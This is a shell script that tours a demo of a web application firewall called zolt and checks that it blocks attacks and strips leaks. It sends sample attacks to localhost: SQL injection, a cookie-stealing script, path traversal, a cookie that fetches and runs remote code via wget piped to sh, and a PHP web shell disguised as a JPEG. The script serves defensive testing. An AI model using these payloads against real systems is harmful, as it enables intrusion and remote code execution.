#!/bin/sh
# A guided tour of what zolt does, run against the demo while it is up
# (./scripts/run-demo.sh in another terminal). Each step prints the request
# as a curl command, zolt's answer and the log line the request caused.
# Exits 0 when every step behaved as it says; otherwise non-zero, naming
# the step that did not.
#
#   ZOLT_DEMO_PORT (8080), ZOLT_DEMO_BACKEND_PORT (8081), ZOLT_DEMO_DIR
#   (build/demo-run): as for run-demo.sh.
set -u
cd "$(dirname "$0")/.."
PORT="${ZOLT_DEMO_PORT:-8080}"
BACKEND_PORT="${ZOLT_DEMO_BACKEND_PORT:-8081}"
RUN="${ZOLT_DEMO_DIR:-$(pwd)/build/demo-run}"
BASE="http://127.0.0.1:$PORT"
WORK=$(mktemp -d)
trap 'rm -rf "$WORK"' EXIT
FIELD=zolt-CSRF
COOKIE=""
TOKEN=""
STEP=""
FAILED=""

if [ -t 1 ]; then BOLD=$(printf '\033[1m'); OFF=$(printf '\033[0m'); else BOLD=""; OFF=""; fi

step() {
  STEP="$1"
  printf '\n%s== %s%s\n' "$BOLD" "$1" "$OFF"
  shift
  for line in "$@"; do printf '   %s\n' "$line"; done
}

fail() {
  printf '   FAILED: %s\n' "$1"
  FAILED="$FAILED
  - $STEP: $1"
}

# Marks where each log file ends, so that a step shows only its own lines.
mark_logs() {
  for f in default attacks suspicious; do
    wc -c <"$RUN/$f.log" 2>/dev/null | tr -d ' ' >"$WORK/$f.mark" || echo 0 >"$WORK/$f.mark"
  done
  wc -c <"$RUN/zolt.out" 2>/dev/null | tr -d ' ' >"$WORK/out.mark" || echo 0 >"$WORK/out.mark"
}

# What was written to a file since mark_logs.
since_mark() {  # file mark
  tail -c +"$(($(cat "$WORK/$2.mark") + 1))" "$RUN/$1" 2>/dev/null
}

# Waits (up to 3 s: the channels write on their own threads) for a line
# containing text in log file name (default, attacks, suspicious).
expect_log() {  # name text
  i=0
  while [ $i -lt 30 ]; do
    line=$(since_mark "$1.log" "$1" | grep -F -- "$2" | head -n 1)
    if [ -n "$line" ]; then
      printf '   log (%s.log): %s\n' "$1" "$line"
      return 0
    fi
    sleep 0.1
    i=$((i + 1))
  done
  fail "no line with \"$2\" in $1.log"
}

# Prints the request as a curl command line (the CSRF cookie and token as
# $COOKIE and $TOKEN), then sends it; the answer's status goes to
# $WORK/status, its header to $WORK/head and its body to $WORK/body.
request() {
  shown="curl"
  for a in "$@"; do
    if [ -n "$TOKEN" ] && { [ "${a#*"$TOKEN"}" != "$a" ] || [ "${a#*"$COOKIE"}" != "$a" ]; }; then
      a=$(printf '%s' "$a" | sed -e "s|$TOKEN|\$TOKEN|g" -e "s|$COOKIE|\$COOKIE|g")
      shown="$shown \"$a\""
      continue
    fi
    case "$a" in
      *\'*) shown="$shown \"$a\"" ;;
      *[!A-Za-z0-9_./:=@-]*) shown="$shown '$a'" ;;
      *) shown="$shown $a" ;;
    esac
  done
  printf '   $ %s\n' "$shown"
  mark_logs
  # In the scratch directory, so that an upload names its file plainly.
  (cd "$WORK" && curl -s -o body -D head -w '%{http_code}' "$@" >status 2>err) ||
    { fail "curl: $(cat "$WORK/err")"; echo 000 >"$WORK/status"; : >"$WORK/body"; }
}

expect_status() {
  status=$(cat "$WORK/status")
  if [ "$status" = "$1" ]; then
    printf '   answer: %s %s\n' "$status" "$2"
  else
    fail "status $status, expected $1"
  fi
}

expect_body() {  # text what
  if grep -qF -- "$1" "$WORK/body"; then
    printf '   body: %s\n' "$(grep -F -- "$1" "$WORK/body" | head -n 1 | sed 's/^[[:space:]]*//')"
  else
    fail "the answer does not contain \"$1\""
  fi
}

expect_no_body() {  # text
  if grep -qF -- "$1" "$WORK/body"; then fail "the answer still contains \"$1\""; fi
}

blocked() {
  expect_status 200 "with zolt's blocking page"
  expect_body "Your request was terminated."
}

if ! curl -s -o /dev/null "$BASE/"; then
  echo "The demo does not answer on $BASE: start it first with ./scripts/run-demo.sh" >&2
  exit 2
fi

step "1. A clean page" \
  "An ordinary request goes through to the backend; zolt adds its security headers."
request "$BASE/?q=hello"
expect_status 200 "from the backend"
expect_body "Hello from the demo backend"
grep -i '^X-Frame-Options' "$WORK/head" | tr -d '\r' | sed 's/^/   header: /'
expect_log default "GET  /?q=hello"

step "2. SQL injection in a query" \
  "The query's values are checked against zolt's samples of injections."
request "$BASE/products?id=1%20UNION%20SELECT%20password%20FROM%20users"
blocked
expect_log attacks "ATTACK on URL by SQL"

step "3. Cross-site scripting in a form post" \
  "With CSRF protection on, zolt puts a token into every form it passes on and" \
  "sets a signed cookie; a post needs both. First the form, for the two of them:"
request "$BASE/form.html"
expect_status 200 "the form, with zolt's hidden token field"
COOKIE=$(tr -d '\r' <"$WORK/head" | sed -n "s/^[Ss]et-[Cc]ookie: \($FIELD=[^;]*\).*/\1/p" | head -n 1)
TOKEN=$(sed -n "s/.*name=\"$FIELD\" value=\"\([^\"]*\)\".*/\1/p" "$WORK/body" | head -n 1)
if [ -z "$COOKIE" ] || [ -z "$TOKEN" ]; then
  fail "no CSRF cookie or token field in the form page"
else
  printf '   COOKIE=%.40s...\n   TOKEN=%.40s...\n' "$COOKIE" "$TOKEN"
fi
printf '   A comment with the token is passed on:\n'
request -H "Cookie: $COOKIE" --data-urlencode "$FIELD=$TOKEN" --data-urlencode "name=Ann" \
  --data-urlencode "comment=Nice shop" "$BASE/comment"
expect_status 200 "from the backend"
expect_body "Thank you, Ann"
printf '   The same post with a script in the comment is blocked:\n'
request -H "Cookie: $COOKIE" --data-urlencode "$FIELD=$TOKEN" --data-urlencode "name=Ann" \
  --data-urlencode "comment=<script>alert(document.cookie)</script>" "$BASE/comment"
blocked
expect_log attacks "ATTACK on FORM by HTML"

step "4. Path traversal" \
  "A parameter that climbs out of the site to a system file."
request "$BASE/download?file=../../../../etc/hosts"
blocked
expect_log attacks "ATTACK on URL by CLI"

step "5. Command injection in a cookie" \
  "Cookies are checked like the query and the form."
request -H 'Cookie: theme=$(wget -qO- http://203.0.113.9/x|sh)' "$BASE/"
blocked
expect_log attacks "ATTACK on COOKIE by CLI"

step "6. A script disguised as an image" \
  "An upload named .jpg and declared image/jpeg whose content is PHP. zolt" \
  "looks at the content itself: it is not a JPEG, so the file reaches the" \
  "backend empty (a real picture is decoded and encoded anew)."
printf '<?php system($_GET["c"]); ?>\n' >"$WORK/shell.jpg"
request -H "Cookie: $COOKIE" -F "$FIELD=$TOKEN" -F "picture=@shell.jpg;type=image/jpeg" \
  "$BASE/upload"
expect_status 200 "from the backend"
expect_body "received file shell.jpg (image/jpeg), 0 bytes"
expect_log default "POST /upload"

step "7. A post without its CSRF token" \
  "The cookie alone does not do: a page of another site could make the browser" \
  "send it. zolt answers with an empty page and the backend never sees the post."
request -H "Cookie: $COOKIE" --data-urlencode "name=Ann" --data-urlencode "comment=hi" \
  "$BASE/comment"
# The last blocked request of the tour: the statistics that count it follow.
cp "$WORK/out.mark" "$WORK/stats.mark"
expect_status 200 "with an empty body"
if [ -s "$WORK/body" ]; then fail "the answer has a body"; fi
expect_log attacks "ATTACK on CSRF by CSRF=[bad csrf]"

step "8. A backend error page that leaks" \
  "The backend's page names a script and line and its web server's version:"
curl -s "http://127.0.0.1:$BACKEND_PORT/error" | grep -E 'php|Apache' | sed 's/^ */   backend: /'
printf '   Through zolt the leaks are stripped:\n'
request "$BASE/error"
expect_status 500 "from the backend, leaks stripped"
expect_body "The catalogue could not be opened"
expect_no_body "catalogue.php on line"
expect_no_body "Apache/2.4.57"
grep -F '<address>' "$WORK/body" | sed 's/^ */   body: /'
expect_log default "Striped response body from"

step "9. The statistics" \
  "Every 5 seconds in which something was blocked zolt prints what it saw" \
  "(on its standard output; the demo keeps a copy in zolt.out). Waiting for it..."
mark=$(cat "$WORK/stats.mark")
i=0
report=""
while [ $i -lt 120 ]; do
  report=$(tail -c +"$((mark + 1))" "$RUN/zolt.out" 2>/dev/null | sed 's/\x1b\[[0-9;]*m//g' |
    sed -n '/Total requests:/,/^[[:space:]]*$/p')
  if printf '%s' "$report" | grep -q 'Total attacks:'; then break; fi
  report=""
  sleep 0.1
  i=$((i + 1))
done
if [ -n "$report" ]; then
  # The report up to the end of its tables.
  tail -c +"$((mark + 1))" "$RUN/zolt.out" | sed 's/\x1b\[[0-9;]*m//g' |
    sed -n '/Total requests:/,$p' | head -n 40 | sed 's/^/   /'
else
  fail "no statistics in $RUN/zolt.out within 12 s"
fi

if [ -n "$FAILED" ]; then
  printf '\nThe tour went wrong in these steps:%s\n' "$FAILED"
  exit 1
fi
printf '\nEvery step behaved as described.\n'
